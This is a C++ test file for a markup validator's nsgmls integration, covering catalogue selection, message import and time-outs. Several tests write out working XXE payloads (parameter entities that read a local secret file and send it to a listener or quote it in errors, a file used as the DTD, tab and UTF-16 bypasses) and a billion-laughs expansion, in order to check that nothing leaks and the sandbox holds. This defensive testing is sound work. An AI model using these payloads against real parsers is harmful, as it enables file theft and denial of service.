// The nsgmls check in validations: the real onsgmls with the shipped catalogues, and a stand-in
// for what it does not show by itself (a time-out, the environment, a refused start).
#include "CheckerTestUtil.h"
#include "FakeChecker.h"

#include "engine/base/MsgPost.h"
#include "external/NsgmlsCheck.h"

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <chrono>
#include <fstream>

namespace vtl::test {
namespace {

using ::testing::Contains;
using ::testing::ElementsAre;
using ::testing::UnorderedElementsAre;

class NsgmlsCheckTest : public CheckerTest {};

const std::string kPubtext = u8(shippedPubtextFolder());

TEST_F(NsgmlsCheckTest, TheCatalogueFollowsTheDocumentType)
{
    const std::u16string late = std::u16string(50, u'\n') + u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\">";
    struct Case {
        std::initializer_list<std::u16string_view> lines;
        const char *catalogue; // "!": none, and the error that says why
    } const cases[] = {
        {{u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01 Transitional//EN\">"}, "vtlHTML401.soc"},
        {{u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.0//EN\">"}, "vtlHTML4.soc"},
        {{u"<!doctype html public \"-//w3c//dtd html 3.2 final//en\">"}, "vtlHTML32.soc"},
        {{u"<!DOCTYPE HTML PUBLIC \"-//IETF//DTD", u"HTML 2.0//EN\">"}, "vtlHTML.soc"},
        {{u"<!DOCTYPE svg PUBLIC \"-//W3C//DTD SVG 1.1//EN\" \"x\">"}, "validator/htdocs/sgml-lib/vtlxml.soc"},
        {{u"<!DOCTYPE wml PUBLIC \"-//WAPFORUM//DTD WML 1.2//EN\">"}, "wap/wml12/vtlwml12.cat"},
        {{u"  <?xml version=\"1.0\"?>", u"<feed/>"}, "validator/htdocs/sgml-lib/vtlxml.soc"},
        {{u"<?xml version=\"1.0\"?>", u"<!DOCTYPE html>"}, ""},
        {{late, u"<?xml version=\"1.0\"?>"}, "validator/htdocs/sgml-lib/vtlxml.soc"},
        // A declaration in a comment before the document's own does not choose; where SGML and XML
        // would end the comment at different places, it is read as markup.
        {{u"<!-- <!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\"> -->",
          u"<!DOCTYPE svg PUBLIC \"-//W3C//DTD SVG 1.1//EN\" \"x\">"},
         "validator/htdocs/sgml-lib/vtlxml.soc"},
        {{u"<!-- a -- <!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\"> -->",
          u"<!DOCTYPE svg PUBLIC \"-//W3C//DTD SVG 1.1//EN\" \"x\">"},
         "vtlHTML401.soc"},
        {{u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\""}, "!"},
        {{u"<p><?xml version=\"1.0\"?>"}, "!"},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(u8(*c.lines.begin()));
        RecordingCheckHost host;
        attach(host, {.lines = c.lines});
        StrStoreW catalogue(u"old");
        chooseNsgmlsCatalogue(host, catalogue);
        const bool none = std::string(c.catalogue) == "!";
        EXPECT_EQ(u8(catalogue), none ? "" : c.catalogue);
        ASSERT_EQ(host.posts.size(), none ? 1u : 0u);
        if (none) {
            EXPECT_EQ(host.posts[0].type, findingtype::kError);
            EXPECT_EQ(host.posts[0].msgId, 2019070529);
            EXPECT_THAT(host.posts[0].text, ::testing::StartsWith("Cannot determine the document type"));
        }
    }
}

TEST_F(NsgmlsCheckTest, ValidatesHtml401AgainstItsCatalogue)
{
    useNsgmls(u"/usr/bin/onsgmls");
    const int32_t result =
        run({.lines = {u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\" "
                       u"\"http://www.w3.org/TR/html4/strict.dtd\">",
                       u"<html><head><title>t</title></head>", u"<body><p><blink>x</blink></p>", u"</body></html>"}});
    EXPECT_THAT(posted(result, "[nsgmls]"),
                UnorderedElementsAre("comment -1:-1 [nsgmls] Arguments used for nsgmls: \"-c" + kPubtext +
                                         "/vtlHTML401.soc\" -s -butf-8 -E20 [2006102500]",
                                     "error 3:16 [nsgmls] element \"BLINK\" undefined"));
}

TEST_F(NsgmlsCheckTest, ValidatesXhtmlAgainstTheXmlCatalogue)
{
    const std::initializer_list<std::u16string_view> page = {
        u"<!DOCTYPE html PUBLIC \"-//W3C//DTD XHTML 1.0 Strict//EN\" "
        u"\"http://www.w3.org/TR/xhtml1/DTD/xhtml1-strict.dtd\">",
        u"<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>t</title></head><body>", u"<p>a<br></p>",
        u"<form action=\"x\"><p><label for=\"nope\">L</label></p></form>", u"</body></html>"};
    useNsgmls(u"/usr/bin/onsgmls");
    int32_t result = run({.lines = page});
    EXPECT_THAT(posted(result, "[nsgmls]"),
                UnorderedElementsAre("comment -1:-1 [nsgmls] Arguments used for nsgmls: \"-c" + kPubtext +
                                         "/validator/htdocs/sgml-lib/vtlxml.soc\" -s -butf-8 -E20 [2006102500]",
                                     "error 3:12 [nsgmls] end tag for \"br\" not found, but must have an end tag",
                                     "message 3:5 [nsgmls] start tag was here",
                                     "error 4:33 [nsgmls] reference to non-existent ID \"nope\""));

    setOption(options(), optflag::kImproveNsgmlsMessages, false);
    result = run({.lines = page});
    EXPECT_THAT(posted(result, "[nsgmls]"),
                Contains("error 3:12 [nsgmls] end tag for \"br\" omitted, but OMITTAG NO was specified"));
}

TEST_F(NsgmlsCheckTest, ADocumentWithoutDeclarationsRunsWithoutCatalogue)
{
    FakeChecker nsgmls(u"onsgmls");
    useNsgmls(nsgmls.program.getString());
    options().nsgmls.commandArgs = u"-E20";
    const int32_t result = run({.lines = {u"<p>x"}});
    EXPECT_THAT(posted(result, "Cannot determine", 0),
                ElementsAre("error -1:-1 Cannot determine the document type for running nsgmls. Could not find a "
                            "DOCTYPE or XML declaration."));
    EXPECT_THAT(posted(result, "[nsgmls]"),
                ElementsAre("comment -1:-1 [nsgmls] Arguments used for nsgmls:  -s -butf-8 -E20 [2006102500]"));
    EXPECT_THAT(nsgmls.arguments(), ElementsAre("-s", "-butf-8", "-E20"));
    EXPECT_EQ(nsgmls.recorded("SP_CHARSET_FIXED="), "1");
    EXPECT_EQ(nsgmls.recorded("SP_ENCODING="), "utf-8");
    EXPECT_EQ(nsgmls.stdinText(), "<p>x\r\n");
}

TEST_F(NsgmlsCheckTest, ImportsItsLinesUpToTheFirstEmptyOne)
{
    FakeChecker nsgmls(u"onsgmls");
    nsgmls.script({"err onsgmls:<OSFD>0:1:0:W: first", "err onsgmls:I: second", "err ",
                   "err onsgmls:<OSFD>0:2:0:E: after"});
    useNsgmls(nsgmls.program.getString());
    options().nsgmls.commandArgs = u"-wall -bx";
    const int32_t result = run({.lines = {u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\">", u"<p>x"}});
    EXPECT_THAT(posted(result, "[nsgmls]"),
                UnorderedElementsAre("comment -1:-1 [nsgmls] Arguments used for nsgmls: \"-c" + kPubtext +
                                         "/vtlHTML401.soc\" -s -wall -bx [2006102500]",
                                     "warning 1:1 [nsgmls] first", "message -1:-1 [nsgmls] second"));
}

TEST_F(NsgmlsCheckTest, NeverStartsForADocumentTypeFromTheNetwork)
{
    FakeChecker nsgmls(u"onsgmls");
    useNsgmls(nsgmls.program.getString());
    const int32_t result =
        run({.lines = {u"<!DOCTYPE foo PUBLIC \"-//X//DTD Foo//EN\" \"http://example.invalid/foo.dtd\">", u"<p>x"}});
    EXPECT_THAT(posted(result, "An error occurred"),
                ElementsAre("error -1:-1 An error occurred trying to run nsgmls. The document type declaration refers "
                            "to \"http://example.invalid/foo.dtd\", which is not in the SGML catalogues that come "
                            "with Vantrel; DTDs are never fetched from the network."));
    for (const ListedFinding &f : findings(result))
        EXPECT_TRUE(f.forced || !f.text.starts_with("An error occurred")) << f.text;
    EXPECT_TRUE(posted(result, "[nsgmls]").empty());
    EXPECT_FALSE(nsgmls.ran());
}

// A listener on 127.0.0.1 that records whether anything connected.
class Listener {
public:
    Listener()
    {
        fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t size = sizeof address;
        if (::bind(fd_, reinterpret_cast<sockaddr *>(&address), size) == 0 && ::listen(fd_, 4) == 0 &&
            ::getsockname(fd_, reinterpret_cast<sockaddr *>(&address), &size) == 0)
            port = ntohs(address.sin_port);
    }
    ~Listener() { ::close(fd_); }
    bool reached() const
    {
        pollfd waiting{fd_, POLLIN, 0};
        return ::poll(&waiting, 1, 0) == 1;
    }
    int port = 0;

private:
    int fd_ = -1;
};

// Documents that would have nsgmls send a file of the user's to an address, quote one in its
// messages, or read one as their DTD are not given to it: a warning says why, no finding holds
// the file's text, and nothing reaches the listener.
TEST_F(NsgmlsCheckTest, ADocumentThatWouldReadOrSendAFileIsNotGivenToNsgmls)
{
    useNsgmls(u"/usr/bin/onsgmls");
    TempDir dir;
    const std::string secretPath = dir.file("secret.txt");
    std::ofstream(secretPath) << "TOPSECRET-129";
    const std::u16string secret = fromUtf8(secretPath);
    const Listener listener;
    ASSERT_GT(listener.port, 0);
    const std::u16string address = u"http://127.0.0.1:" + fromUtf8(std::to_string(listener.port)) + u"/?";
    const std::u16string fileEntity = u"<!ENTITY % f SYSTEM \"" + secret + u"\">";
    const std::u16string send = u"<!ENTITY % g \"<!ENTITY &#37; h SYSTEM '&#104;" + address.substr(1) + u"%f;'>\">";
    const std::u16string quote = u"<!ENTITY % g \"<!ENTITY &#37; h SYSTEM '/nonexistent/%f;'>\">";
    const std::u16string asDtd = u"<!DOCTYPE HTML SYSTEM \"" + secret + u"\">";
    const std::u16string html401 = u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\" [";
    const struct {
        const char *what;
        std::vector<std::u16string> lines;
        const char *warning;
    } cases[] = {
        {"sent to an address",
         {u"<?xml version=\"1.0\"?>", u"<!DOCTYPE svg [", fileEntity, send, u"%g; %h;", u"]>", u"<svg/>"},
         "its internal subset declares the external entity \"f\""},
        {"quoted in a message",
         {u"<?xml version=\"1.0\"?>", u"<!DOCTYPE svg [", quote, u"%g; %h;", u"]>", u"<svg/>"},
         "its document type declaration holds a reference (\"&\" or \"%\") in the text of \"g\""},
        {"HTML 4.01 with an entity of a file",
         {html401, fileEntity, u"%f;", u"]>", u"<title>t</title>"},
         "its internal subset declares the external entity \"f\""},
        {"read as the DTD", {asDtd, u"<title>t</title>"}, "its document type declaration names \""},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        std::vector<std::u16string_view> views(c.lines.begin(), c.lines.end());
        const int32_t job = newTextJob(6, {});
        for (std::u16string_view line : views)
            VTLSetStringW(job, VTL_JS_APPEND_TEXT, std::u16string(line).c_str());
        const int32_t result = VTLRunJob(nullptr, validator, job, 0);
        const auto warnings = posted(result, "nsgmls was not run on this document: ");
        ASSERT_EQ(warnings.size(), 1u);
        EXPECT_NE(warnings[0].find(c.warning), std::string::npos) << warnings[0];
        EXPECT_TRUE(warnings[0].starts_with("warning ")) << warnings[0];
        EXPECT_TRUE(posted(result, "[nsgmls]").empty());
        for (const ListedFinding &f : findings(result))
            EXPECT_EQ(f.text.find("TOPSECRET"), std::string::npos) << f.text;
    }
    EXPECT_FALSE(listener.reached());
}

// Entities nested to make a text of a billion words do not hold the check for nsgmls's time-out.
TEST_F(NsgmlsCheckTest, NestedEntitiesDoNotHoldTheCheck)
{
    useNsgmls(u"/usr/bin/onsgmls");
    options().nsgmls.timeout = 20;
    std::vector<std::u16string> lines{u"<?xml version=\"1.0\"?>", u"<!DOCTYPE lolz [", u"<!ENTITY lol \"lol\">"};
    for (int level = 1; level <= 9; ++level) {
        std::u16string previous = level == 1 ? u"lol" : u"lol" + fromUtf8(std::to_string(level - 1));
        std::u16string line = u"<!ENTITY lol" + fromUtf8(std::to_string(level)) + u" \"";
        for (int i = 0; i < 10; ++i)
            line += u"&" + previous + u";";
        lines.push_back(line + u"\">");
    }
    lines.insert(lines.end(), {u"]>", u"<lolz>&lol9;</lolz>"});
    const int32_t job = newTextJob(6, {});
    for (const std::u16string &line : lines)
        VTLSetStringW(job, VTL_JS_APPEND_TEXT, line.c_str());
    const auto start = std::chrono::steady_clock::now();
    const int32_t result = VTLRunJob(nullptr, validator, job, 0);
    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(2));
    EXPECT_THAT(posted(result, "nsgmls was not run on this document: "),
                ElementsAre("warning -1:-1 nsgmls was not run on this document: its document type declaration holds a "
                            "reference (\"&\" or \"%\") in the text of \"lol1\", through which nsgmls could read files "
                            "or build a text without bound."));
}

// An internal subset of plain declarations is no reason to keep nsgmls away: it reads the
// document off the network, and its findings come as ever.
TEST_F(NsgmlsCheckTest, AnInternalSubsetOfPlainDeclarationsIsChecked)
{
    useNsgmls(u"/usr/bin/onsgmls");
    const int32_t result =
        run({.lines = {u"<?xml version=\"1.0\"?>",
                       u"<!DOCTYPE svg PUBLIC \"-//W3C//DTD SVG 1.1//EN\" "
                       u"\"http://www.w3.org/Graphics/SVG/1.1/DTD/svg11.dtd\" [",
                       u"<!ENTITY ns_svg \"http://www.w3.org/2000/svg\">", u"<!ATTLIST svg extra CDATA #IMPLIED>",
                       u"]>", u"<svg xmlns=\"&ns_svg;\" extra=\"x\" width=\"1\" height=\"1\"><blink/></svg>"}});
    EXPECT_TRUE(posted(result, "nsgmls was not run").empty());
    EXPECT_THAT(posted(result, "[nsgmls]"), Contains("error 6:61 [nsgmls] element \"blink\" undefined"));
}

// nsgmls offered to the automatic hand-over of a document type the engine does not check, not
// turned on.
void offerNsgmls(OptionSet &options, const char16_t *program)
{
    options.nsgmls.programPath = program;
    options.nsgmls.pubtextFolder = shippedPubtextFolder();
}

// The attacks as they were found: a plain check of a short document made nsgmls print a file of
// the user's. A tab in a public identifier that the check before the run took for a catalogued
// one, a document type declaration in a comment that chose the catalogue, and a UTF-16 document
// whose bytes, not its text, reached nsgmls. None reads the file now; nsgmls is either not run
// or reads the engine's own text.
TEST_F(NsgmlsCheckTest, TheFoundAttacksReadNoFile)
{
    // As a plain check has it; where the kernel offers no sandbox, nsgmls takes such documents
    // only when turned on.
    if (checkerSandboxAvailable())
        offerNsgmls(options(), u"/usr/bin/onsgmls");
    else
        useNsgmls(u"/usr/bin/onsgmls");
    TempDir dir;
    const std::string secret = dir.file("secret.txt");
    std::ofstream(secret) << "TOPSECRET-140 first line\nTOPSECRET-140 second line\n";
    const std::string entities = "<!ENTITY % s SYSTEM \"" + secret +
                                 "\">\n<!ENTITY % b \"<!ENTITY &#37; x SYSTEM '/nonexistent/%s;'>\">%b;%x;\n";
    std::u16string utf16Head = u"\uFEFF<?xml version=\"1.0\" encoding=\"UTF-16\"?>";
    std::string utf16(reinterpret_cast<const char *>(utf16Head.data()), utf16Head.size() * 2);
    std::string raw = "\n<!DOCTYPE x [" + entities + "]><x/>\n";
    if (raw.size() % 2)
        raw += ' ';
    const struct {
        const char *what;
        std::string bytes;
        const char *said; // the warning, or the comment of nsgmls's run
    } cases[] = {
        {"a tab in the public identifier",
         "<?xml version=\"1.0\"?>\n<!DOCTYPE x PUBLIC \"-//W3C//DTD\tHTML 4.01//EN\" \"/proc/self/fd/0\">\n" +
             entities + "<x/>\n",
         "warning -1:-1 nsgmls was not run on this document: the public identifier of its document type declaration "
         "holds the character U+0009"},
        // Without the comment's declaration, this one chose no catalogue, and was refused.
        {"a declaration in a comment",
         "<?xml version=\"1.0\"?><!-- <!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\"> -->\n"
         "<!DOCTYPE x PUBLIC \"-//IETF//DTD\tHTML//EN\" \"/proc/self/fd/0\">\n" +
             entities + "<x/>\n",
         "warning -1:-1 nsgmls was not run on this document: the public identifier of its document type declaration "
         "holds the character U+0009"},
        {"UTF-16 bytes", utf16 + raw, "comment -1:-1 [nsgmls] Arguments used for nsgmls: "},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        const int32_t result = runFile(dir.file("page.xml"), c.bytes);
        bool said = false;
        for (const std::string &line : posted(result, ""))
            said = said || line.starts_with(c.said);
        EXPECT_TRUE(said) << ::testing::PrintToString(posted(result, ""));
        for (const ListedFinding &f : findings(result)) {
            EXPECT_EQ(f.text.find("TOPSECRET"), std::string::npos) << f.text;
            EXPECT_EQ(f.text.find("cannot open"), std::string::npos) << f.text;
        }
    }
}

// The same ways held a check for nsgmls's whole time-out with entities nested to a billion words.
TEST_F(NsgmlsCheckTest, NestedEntitiesThroughTheFoundWaysDoNotHoldTheCheck)
{
    offerNsgmls(options(), u"/usr/bin/onsgmls");
    options().nsgmls.timeout = 20;
    std::string laughs = "<!ENTITY lol \"lol\">";
    for (int level = 1; level <= 9; ++level) {
        const std::string previous = level == 1 ? "&lol;" : "&lol" + std::to_string(level - 1) + ";";
        laughs += "<!ENTITY lol" + std::to_string(level) + " \"";
        for (int i = 0; i < 10; ++i)
            laughs += previous;
        laughs += "\">";
    }
    std::u16string utf16Head = u"\uFEFF<?xml version=\"1.0\" encoding=\"UTF-16\"?>";
    std::string raw = "\n<!DOCTYPE lolz [" + laughs + "]><lolz>&lol9;</lolz>\n";
    if (raw.size() % 2)
        raw += ' ';
    TempDir dir;
    for (const std::string &bytes :
         {"<?xml version=\"1.0\"?>\n<!DOCTYPE lolz PUBLIC \"-//W3C//DTD\tHTML 4.01//EN\" \"/proc/self/fd/0\">\n" +
              laughs + "\n<lolz>&lol9;</lolz>\n",
          std::string(reinterpret_cast<const char *>(utf16Head.data()), utf16Head.size() * 2) + raw}) {
        const auto start = std::chrono::steady_clock::now();
        const int32_t result = runFile(dir.file("lolz.xml"), bytes);
        EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(5));
        EXPECT_TRUE(posted(result, "An error occurred").empty());
    }
}

// A UTF-16 document reaches nsgmls as the engine's own text in UTF-8, and is checked as ever.
TEST_F(NsgmlsCheckTest, AUtf16DocumentIsCheckedAsTheEngineReadIt)
{
    useNsgmls(u"/usr/bin/onsgmls");
    const std::u16string page = u"\uFEFF<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\" "
                                u"\"http://www.w3.org/TR/html4/strict.dtd\">\r\n"
                                u"<html><head><title>\u00E9t\u00E9</title></head>\r\n"
                                u"<body><p><blink>x</blink></p></body></html>\r\n";
    TempDir dir;
    const int32_t result =
        runFile(dir.file("page.html"), std::string(reinterpret_cast<const char *>(page.data()), page.size() * 2));
    EXPECT_THAT(posted(result, "[nsgmls]"), Contains("error 3:16 [nsgmls] element \"BLINK\" undefined"));
    EXPECT_EQ(posted(result, "nsgmls runs without").empty(), checkerSandboxAvailable());
}

// The sandbox holds by itself: given a document that names a file of the user's as its DTD, and
// one that would quote it in a message, with the check before the run skipped, nsgmls cannot open
// the file, says so, and its text is in no finding. Without the sandbox the same runs read it.
TEST_F(NsgmlsCheckTest, TheSandboxAloneKeepsNsgmlsFromTheUsersFiles)
{
    if (landlockAbi() < 1)
        GTEST_SKIP() << "this kernel offers no Landlock";
    useNsgmls(u"/usr/bin/onsgmls");
    struct GateSkipped {
        GateSkipped() { skipNsgmlsGateForTesting(true); }
        ~GateSkipped() { skipNsgmlsGateForTesting(false); }
    } const skipped;
    TempDir dir;
    const std::string secret = dir.file("secret.dtd");
    std::ofstream(secret) << "TOPSECRET-140\n";
    ASSERT_NE(readFile(secret).find("TOPSECRET"), std::string::npos) << "the file is readable";
    const std::string quoting = "<!ENTITY % s SYSTEM \"" + secret +
                                "\">\n<!ENTITY % b \"<!ENTITY &#37; x SYSTEM '/nonexistent/%s;'>\">%b;%x;\n";
    const struct {
        const char *what;
        std::string document;
        std::string refused; // the file whose opening nsgmls reports refused
        bool quotes;         // unsandboxed, a finding quotes the file
    } cases[] = {
        {"the file as the DTD", "<!DOCTYPE x SYSTEM \"" + secret + "\">\n<x>text</x>\n", secret, false},
        {"the file quoted through the internal subset",
         "<?xml version=\"1.0\"?>\n<!DOCTYPE x [\n" + quoting + "]>\n<x/>\n", secret, true},
        {"the document its own DTD",
         "<?xml version=\"1.0\"?>\n<!DOCTYPE x PUBLIC \"-//W3C//DTD\tHTML 4.01//EN\" \"/proc/self/fd/0\">\n" + quoting +
             "<x/>\n",
         "/proc/self/fd/0", true},
    };
    for (const bool sandboxed : {true, false}) {
        SCOPED_TRACE(sandboxed);
        const LandlockLimit limit(sandboxed ? -1 : 0);
        for (const auto &c : cases) {
            SCOPED_TRACE(c.what);
            const int32_t result = runFile(dir.file("page.xml"), c.document);
            bool refused = false, quoted = false;
            for (const ListedFinding &f : findings(result)) {
                quoted = quoted || f.text.find("TOPSECRET") != std::string::npos;
                refused = refused || f.text == "[nsgmls] cannot open \"" + c.refused + "\" (Permission denied)";
            }
            EXPECT_EQ(refused, sandboxed) << ::testing::PrintToString(posted(result, ""));
            EXPECT_EQ(quoted, !sandboxed && c.quotes) << ::testing::PrintToString(posted(result, ""));
        }
    }
}

// Where the kernel offers no Landlock, the hand-over of a document type the engine does not
// check does not run nsgmls, and says why once; nsgmls turned on runs with one warning.
TEST_F(NsgmlsCheckTest, WithoutLandlockOnlyAnNsgmlsTurnedOnRunsAndIsSaidToBeUnsandboxed)
{
    const LandlockLimit limit(0);
    FakeChecker nsgmls(u"onsgmls");
    offerNsgmls(options(), nsgmls.program.getString());
    TempDir dir;
    const std::string document = "<?xml version=\"1.0\"?>\n<!DOCTYPE x SYSTEM \"x.dtd\">\n<x/>\n";
    int32_t result = runFile(dir.file("page.xml"), "<?xml version=\"1.0\"?>\n<x/>\n");
    EXPECT_FALSE(nsgmls.ran());
    EXPECT_THAT(posted(result, "This document type is not supported"),
                ElementsAre("warning -1:-1 This document type is not supported by Vantrel's own validation engine, "
                            "and nsgmls is not run on it: this system's kernel offers no file-system sandbox "
                            "(Landlock) to keep nsgmls to its own files. Turn on nsgmls in the options to run it all "
                            "the same."));
    EXPECT_FALSE(resultObject(result)->documentChecked);

    useNsgmls(nsgmls.program.getString());
    result = runFile(dir.file("page.xml"), "<?xml version=\"1.0\"?>\n<x/>\n");
    EXPECT_TRUE(nsgmls.ran());
    EXPECT_THAT(posted(result, "nsgmls runs without"),
                ElementsAre("warning -1:-1 nsgmls runs without a file-system sandbox: this system's kernel offers no "
                            "Landlock, so nsgmls can read every file that you can, whatever the document makes it "
                            "open."));
    EXPECT_EQ(nsgmls.stdinText(), "<?xml version=\"1.0\"?>\r\n<x/>\r\n");
}

TEST_F(NsgmlsCheckTest, ATimeOutIsOneForcedError)
{
    FakeChecker nsgmls(u"onsgmls");
    nsgmls.script({"err onsgmls:<OSFD>0:1:0:E: never read", "sleep 20000"});
    useNsgmls(nsgmls.program.getString());
    options().nsgmls.timeout = 0;
    const int32_t result = run({.lines = {u"<!DOCTYPE HTML PUBLIC \"-//W3C//DTD HTML 4.01//EN\">", u"<p>x"}});
    EXPECT_THAT(posted(result, "An error occurred"),
                ElementsAre("error -1:-1 An error occurred trying to run nsgmls. Error: 2005052004: The command "
                            "timed out. The timeout is currently set to 0 seconds."));
    EXPECT_TRUE(posted(result, "[nsgmls]").empty());
}

TEST_F(NsgmlsCheckTest, RunsOnlyWhenAsked)
{
    FakeChecker nsgmls(u"onsgmls");
    options().nsgmls.programPath = nsgmls.program;
    const int32_t off = run({.lines = {u"<p>x"}});
    EXPECT_TRUE(posted(off, "[nsgmls]").empty());
    useNsgmls(nsgmls.program.getString());
    run({.jobFlags = VTL_JOB_NO_NSGMLS, .lines = {u"<p>x"}});
    EXPECT_FALSE(nsgmls.ran());
}

} // namespace
} // namespace vtl::test
